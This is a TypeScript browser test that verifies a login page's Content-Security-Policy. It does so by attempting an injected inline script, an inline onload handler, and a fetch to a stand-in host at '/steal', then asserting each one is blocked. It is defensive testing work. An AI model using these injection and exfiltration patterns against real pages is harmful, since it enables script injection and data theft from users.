import { describe, expect, it } from 'vitest';
import { appPerTest } from './harness';
import { expectAccessible } from './axe';

declare global {
  interface Window {
    __injected?: boolean;
    __handler?: boolean;
  }
}

describe('Content-Security-Policy', () => {
  const app = appPerTest({ hash: '#screen=LoginPage' }, async (app) => {
    await app.page.locator('ion-input[name="username"]').waitFor();
  });

  it('is written into the page', async () => {
    const policy = await app.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    await expectAccessible(app.page, 'the login screen');
    const directives = Object.fromEntries(
      (policy ?? '').split(';').map((d) => d.trim().split(/\s+/)).map(([k, ...v]) => [k, v.join(' ')]),
    );
    expect(directives).toMatchObject({
      'default-src': "'self'",
      'script-src': "'self' 'wasm-unsafe-eval'",
      'style-src': "'self' 'unsafe-inline'",
      'object-src': "'none'",
      'base-uri': "'none'",
      'form-action': "'none'",
    });
  });

  it('refuses an injected inline script, an inline handler and connections to other hosts', async () => {
    const r = await app.page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
      const s = document.createElement('script');
      s.textContent = 'window.__injected = true';
      document.head.appendChild(s);
      const box = document.createElement('div');
      box.innerHTML = '<img src="data:," onload="window.__handler = true">';
      document.body.appendChild(box);
      const elsewhere = await fetch('http://192.0.2.1/steal').then(
        () => 'sent',
        () => 'refused',
      );
      // The reports come as events, after the refusals: wait for the three (or give up after 5 s).
      for (let t = 0; new Set(violations).size < 3 && t < 100; t++) await new Promise((done) => setTimeout(done, 50));
      return { injected: window.__injected, handler: window.__handler, elsewhere, violations };
    });
    expect(r).toMatchObject({ injected: undefined, handler: undefined, elsewhere: 'refused' });
    expect(new Set(r.violations)).toEqual(new Set(['script-src-elem', 'script-src-attr', 'connect-src']));
  });
});
